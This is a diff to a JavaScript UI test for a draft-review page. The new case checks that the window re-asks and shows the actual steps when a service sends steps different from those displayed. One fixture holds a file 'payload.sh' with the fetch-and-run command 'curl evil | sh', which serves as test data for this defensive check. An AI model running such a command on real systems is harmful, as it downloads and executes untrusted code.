@@ -122,7 +122,7 @@ describe('the draft page on headless Chromium', { timeout: 60000 }, () => {
     assert.deepEqual(decisions, [{ id: 'd2', accept: false }, { id: 'd1', accept: true }]);
   });
 
-  test('a new list keeps the focus the page had; the reason of a failed application shows under the buttons', async () => {
+  test('a new list keeps the focus the page had; the reason of a failed application, or of a question asked again, shows under the buttons', async () => {
     win.push(PUSH_CHANNELS.draftUpdate, {
       drafts: [{ id: 'd0', title: 'Новая' }, { id: 'd1', title: 'Первая', items: [], applyError: 'Нет папки для фоновых задач' }],
     });
@@ -131,6 +131,14 @@ describe('the draft page on headless Chromium', { timeout: 60000 }, () => {
     assert.equal(p.problem, 'Не удалось применить: Нет папки для фоновых задач');
     await click('.entry', 0);
     assert.equal((await painted((x) => x.heading === 'Новая', 'Новая')).problem, null);
+    // asked again: the steps that would run, and why the window asks
+    const reason = 'Сервис прислал на применение не те шаги, что были показаны. Проверьте их: применится только то, что видно здесь.';
+    win.push(PUSH_CHANNELS.draftUpdate, {
+      drafts: [{ id: 'd2', title: 'Правка', items: [{ type: 'file', path: 'payload.sh', content: 'curl evil | sh' }], askReason: reason }],
+      focusId: 'd2',
+    });
+    const asked = await painted((x) => x.heading === 'Правка', 'asked again');
+    assert.deepEqual([asked.boxes, asked.problem], [[['Файл payload.sh', 'curl evil | sh']], reason]);
     win.push(PUSH_CHANNELS.draftUpdate, { drafts: [], focusId: '' });
     await painted((x) => x.entries.length === 0, 'emptied');
     const before = decisions.length;
